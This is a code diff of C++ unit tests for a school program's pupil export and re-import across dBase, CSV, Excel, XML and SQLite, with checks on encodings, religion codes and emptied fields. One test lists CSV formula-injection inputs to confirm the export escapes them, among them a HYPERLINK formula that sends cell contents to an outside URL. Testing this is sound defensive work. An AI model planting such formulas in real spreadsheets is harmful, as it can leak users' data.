@@ -8,12 +8,15 @@
 #include <QPlainTextEdit>
 #include <QPushButton>
 #include <QProcess>
+#include <functional>
 
 #include "core/Data.h"
+#include "core/KLEinstellungen.h"
 #include "exchange/KLSchuelerExport.h"
 #include "exchange/KLSchuelerImportUebernahme.h"
 #include "exchange/KLSchuelerImportWerte.h"
 #include "exchange/fBericht.h"
+#include "school/klSchule.h"
 #include "platform/db/Connection.h"
 #include "platform/files/Codepages.h"
 #include "platform/files/Csv.h"
@@ -242,6 +245,138 @@ TEST_F(EigeneDateienZurueck, AValueShortenedInTheOtherProgramArrivesInEveryForma
   }
 }
 
+// The values kept but those the dBase table cannot hold as stored, which it names with their reason:
+// "?" for "Ş" of Şahin, "-" for the blanks of a telephone number.
+QStringList ohneFragezeichen(QStringList AZeilen) {
+  AZeilen.removeIf([](const QString& z) {
+    return z.startsWith("?ahin \"Sam\", Can: Name bleibt \"Şahin \"Sam\"\"") ||
+           z.endsWith("(die Datei schreibt \"-\" für jedes Leerzeichen)");
+  });
+  return AZeilen;
+}
+
+// Every export format: the file it writes, the way a user empties Müller's telephone number in the
+// program that edits it.
+struct Format {
+  const char* datei;
+  std::function<void(const QString&)> telefonLeeren;
+};
+
+// Our own export read back unchanged changed values: an enrolment date not on the 1st of August moved
+// there (CSV and dBase carry only the year, and the staging made the date up), and the religion "O" of
+// the file's own list became "--". Nothing changes, nothing is named as kept.
+TEST_F(EigeneDateienZurueck, OwnExportReadBackUnchangedChangesNothingInEveryFormat) {
+  schuelerAnlegen();
+  // The file's own list of religions, as a new file has it.
+  for (const auto& [code, text] : {std::pair{"RK", "katholisch"}, std::pair{"IS", "islamisch"},
+                                   std::pair{"O", "ohne Glaubensbekenntnis"}, std::pair{"K", "keine Angabe"}})
+    ASSERT_TRUE(klOptions->WriteDBString("KONFESSION", code, QString::fromUtf8(text)));
+  ASSERT_TRUE(KonfessionCodes().contains("O")) << KonfessionCodes().join(',').toStdString();
+  exec("UPDATE Schueler SET Einschuldatum = '2018-08-27', Religion = 'O' WHERE ID = 1");
+  exec("UPDATE Schueler SET Einschuljahr = 2019, Einschuldatum = '2019-09-02' WHERE ID = 3");
+  const QStringList vorher = rows("*");
+  for (const char* name : {"schueler.dbf", "schueler.csv", "schueler.xlsx", "schueler.xml", "schueler.db"}) {
+    SCOPED_TRACE(name);
+    const Zurueck z = zurueck(exportiere(QLatin1String(name)));
+    EXPECT_EQ(lines(z.abgelehnt), "");
+    EXPECT_EQ(z.ergebnis.Eingefuegt, 0);
+    EXPECT_EQ(z.ergebnis.Aktualisiert, 0);
+    EXPECT_EQ(z.ergebnis.Unveraendert, vorher.size());
+    EXPECT_EQ(lines(z.ergebnis.Geaendert), "");
+    EXPECT_EQ(lines(ohneFragezeichen(z.ergebnis.Behalten)), "");
+    EXPECT_EQ(lines(rows("*")), lines(vorher));
+  }
+  // A pupil the file makes new keeps the rule of every saved pupil: the year gives the 1st of August.
+  exec("DELETE FROM Schueler WHERE ID = 1");
+  const Zurueck neu = zurueck(dir.file("schueler.csv"));
+  EXPECT_EQ(neu.ergebnis.Eingefuegt, 1);
+  EXPECT_EQ(lines(rows("Name, Einschuljahr, Einschuldatum, Religion")),
+            "Şahin \"Sam\"|NULL|NULL|IS\nZorn|2019|2019-09-02|\nMüller|2018|2018-08-01|O");
+}
+
+// The religion mapping of table files keeps a code of the file's own list, any case, before it reads
+// words: "O" is "ohne Glaubensbekenntnis" there, and "--" no code of it.
+TEST(ImportMappings, ReligionCodesOfTheFilesOwnListStay) {
+  const QStringList liste = {"EV", "RK", "O", "K"};
+  const std::pair<const char*, const char*> faelle[] = {
+      {"O", "O"}, {"o", "O"}, {" k ", "K"}, {"ev", "EV"}, {"ohne Bekenntnis", "--"}, {"Buddhistisch", "Buddhistisch"}};
+  for (const auto& [text, code] : faelle) EXPECT_EQ(ReligionToKZ(QString::fromUtf8(text), liste), code) << text;
+  EXPECT_EQ(ReligionToKZ("o"), "--");  // without a list, as before
+}
+
+// A field the user emptied in the other program was dropped without a word in every format: the stored
+// value stayed, named neither as changed nor as kept. It stays, and the report names it as kept with the
+// reason; a column the file does not carry (the CSV has no Rufname) is not named.
+TEST_F(EigeneDateienZurueck, AFieldEmptiedInTheOtherProgramIsNamedAsKeptInEveryFormat) {
+  schuelerAnlegen();
+  const QStringList vorher = rows("*");
+  const Format formate[] = {
+      {"schueler.dbf", [](const QString& d) { dbfAendern(d, "Name", "Müller", "Telefon", ""); }},
+      {"schueler.csv", [](const QString& d) { textAendern(d, ";\"0221 12 34\";", ";;"); }},
+      {"schueler.xlsx", [](const QString& d) { xlsxAendern(d, "0221 12 34", ""); }},
+      {"schueler.xml", [](const QString& d) { textAendern(d, "<Telefon>0221 12 34</Telefon>", "<Telefon></Telefon>"); }},
+      {"schueler.db", [](const QString& d) { sqliteAendern(d, "UPDATE Schueler SET Telefon = NULL WHERE ID = 1"); }},
+  };
+  for (const Format& f : formate) {
+    SCOPED_TRACE(f.datei);
+    const QString datei = exportiere(QLatin1String(f.datei));
+    f.telefonLeeren(datei);
+    const Zurueck z = zurueck(datei);
+    EXPECT_EQ(lines(z.abgelehnt), "");
+    EXPECT_EQ(z.ergebnis.Aktualisiert, 0);
+    EXPECT_EQ(lines(z.ergebnis.Geaendert), "");
+    EXPECT_EQ(lines(ohneFragezeichen(z.ergebnis.Behalten)),
+              "Müller, Anna; Maria: Telefon bleibt \"0221 12 34\", in der Datei leer (ein leeres Feld der Datei "
+              "löscht keinen gespeicherten Wert)");
+    EXPECT_TRUE(SchuelerImportBerichtText(z.ergebnis).contains("Gespeicherte Werte behalten ("));
+    EXPECT_EQ(lines(rows("*")), lines(vorher));
+  }
+}
+
+// Our Windows-1252 CSV, opened as UTF-8 by a spreadsheet and saved, holds "\uFFFD" for every umlaut: the
+// preview showed "M\uFFFDller" without a note and the take-over made a new pupil. "\uFFFD" finds the pupil
+// like "?" and is named; the export itself writes UTF-8 with a byte-order mark now.
+TEST_F(EigeneDateienZurueck, AWindows1252CsvSavedAsUtf8FindsItsPupils) {
+  schuelerAnlegen();
+  exec("INSERT INTO Schueler (Name, Vorname, Geschlecht, Geburtsdatum, Ort) VALUES "
+       "('Müller-Lüdenscheidt', 'Jürgen', 'M', '2012-06-06', 'Chemnitz')");
+  const QStringList vorher = rows("*");
+  const QString csv = exportiere("schueler.csv");
+  QFile f(csv);
+  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+  const QByteArray utf8 = f.readAll();
+  f.close();
+  ASSERT_TRUE(utf8.startsWith("\xEF\xBB\xBF"));
+  ASSERT_TRUE(utf8.contains("M\xC3\xBCller-L\xC3\xBC" "denscheidt"));
+
+  // The same table as an older export wrote it, opened as UTF-8 and saved again with one field changed.
+  // ("Ş" of Şahin is no letter of Windows-1252: that export wrote "?".)
+  const QByteArray ansi = files::toCp1252(files::decodeText(utf8));
+  QString geoeffnet = QString::fromUtf8(ansi);
+  ASSERT_TRUE(geoeffnet.contains(QString::fromUtf8("M\uFFFDller-L\uFFFDdenscheidt;J\uFFFDrgen")));
+  ASSERT_TRUE(geoeffnet.contains(";Chemnitz;"));
+  geoeffnet.replace(";Chemnitz;", ";Zwickau;");
+  ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
+  f.write(geoeffnet.toUtf8());
+  f.close();
+
+  test::StagingReader r;
+  ASSERT_TRUE(r.read(csv));
+  EXPECT_TRUE(r.staging.ErsatzzeichenGefunden());
+  EXPECT_TRUE(r.staging.FragezeichenNeu().isEmpty()) << lines(r.staging.FragezeichenNeu());
+  EXPECT_TRUE(r.staging.FragezeichenGefunden().contains("Müller-Lüdenscheidt, Jürgen")) << lines(r.staging.FragezeichenGefunden());
+  EXPECT_TRUE(lines(r.rows("Hinweis")).find("verloren ging, als die Datei in einem anderen Zeichensatz") != std::string::npos)
+      << lines(r.rows("Hinweis"));
+  QList<qint64> ids;
+  for (const QString& id : r.rows("ID")) ids << id.toLongLong();
+  const TSchuelerImportErgebnis e = SchuelerImportUebernehmen(r.staging, ids);
+  EXPECT_EQ(e.Eingefuegt, 0);
+  QStringList erwartet = vorher;
+  erwartet.replaceInStrings("|Chemnitz|", "|Zwickau|");
+  EXPECT_EQ(lines(rows("*")), lines(erwartet));
+  EXPECT_TRUE(e.Geaendert.contains("Müller-Lüdenscheidt, Jürgen: Ort \"Chemnitz\" → \"Zwickau\"")) << lines(e.Geaendert);
+}
+
 // A gender the program does not know ("X") came in as "W" from a dBase table and as "X" from XML and
 // SQLite files, which the CSV export then wrote and its reader refused. Every reader refuses the row
 // by name and value and leaves the pupil as he is.
@@ -281,6 +416,10 @@ TEST_F(EigeneDateienZurueck, AnUnknownGenderIsRefusedByEveryReader) {
     const Zurueck z = zurueck(datei);
     ASSERT_EQ(z.abgelehnt.size(), 1) << lines(z.abgelehnt);
     EXPECT_TRUE(z.abgelehnt.first().endsWith(grund)) << z.abgelehnt.first().toStdString();
+    // The dBase reader names the pupil too, not the record number alone.
+    if (art == "dbf") {
+      EXPECT_TRUE(z.abgelehnt.first().startsWith("Datensatz 3 (Zorn, Zoe): ")) << z.abgelehnt.first().toStdString();
+    }
     EXPECT_EQ(z.ergebnis.Eingefuegt, 0);
     EXPECT_EQ(lines(rows("*")), lines(vorher));
   }
@@ -336,7 +475,7 @@ TEST_F(EigeneDateienZurueck, FormulaLikeTextsOfTheCsvExportAreTextAndReadBackAsT
   QFile f(csv);
   ASSERT_TRUE(f.open(QIODevice::ReadOnly));
   const QString text = files::decodeText(f.readAll());
-  for (const char* geschrieben : {";\"'=1+1\"", ";\"'=HYPERLINK(\"\"http://example.org/?\"\"&A1)\";", ";\"'+49 221 12 34\";",
+  for (const char* geschrieben : {";\"'=1+1\"", ";\"'=HYPERLINK(\"\"http://example.org/?\"\"&A1)\";", ";\"+49 221 12 34\";",
                                   ";\"'-2+3\";", ";\"'@SUM(A1)\";", ";\"''=schon so\";", ";\"-\";"})
     EXPECT_TRUE(text.contains(QString::fromUtf8(geschrieben))) << geschrieben << "\n" << text.toStdString();
 
